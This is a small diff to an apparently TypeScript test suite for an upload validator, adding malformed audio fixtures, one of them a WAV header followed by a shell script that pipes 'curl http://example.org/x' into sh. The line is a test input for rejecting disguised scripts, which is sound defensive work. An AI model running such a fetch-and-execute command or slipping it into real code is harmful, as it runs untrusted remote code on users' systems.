@@ -53,6 +53,11 @@ const BAD_SOUNDS: Array<[string, Buffer]> = [
   ['text after an "ID3" mark', Buffer.from('ID3 and then my notes for the walk, not a recording')],
   ['a WAV header without a single sample', toneSequenceWav([], 0.5)],
   ['a WAV cut off inside its header', WAV.subarray(0, 20)],
+  ['a WAV cut off after 3,000 bytes, its header announcing more', WAV.subarray(0, 3000)],
+  [
+    "a recording's 44-byte header followed by a shell script",
+    Buffer.concat([WAV.subarray(0, 44), Buffer.from('#!/bin/sh\ncurl http://example.org/x | sh\n')]),
+  ],
 ];
 
 describe('uploaded media', () => {
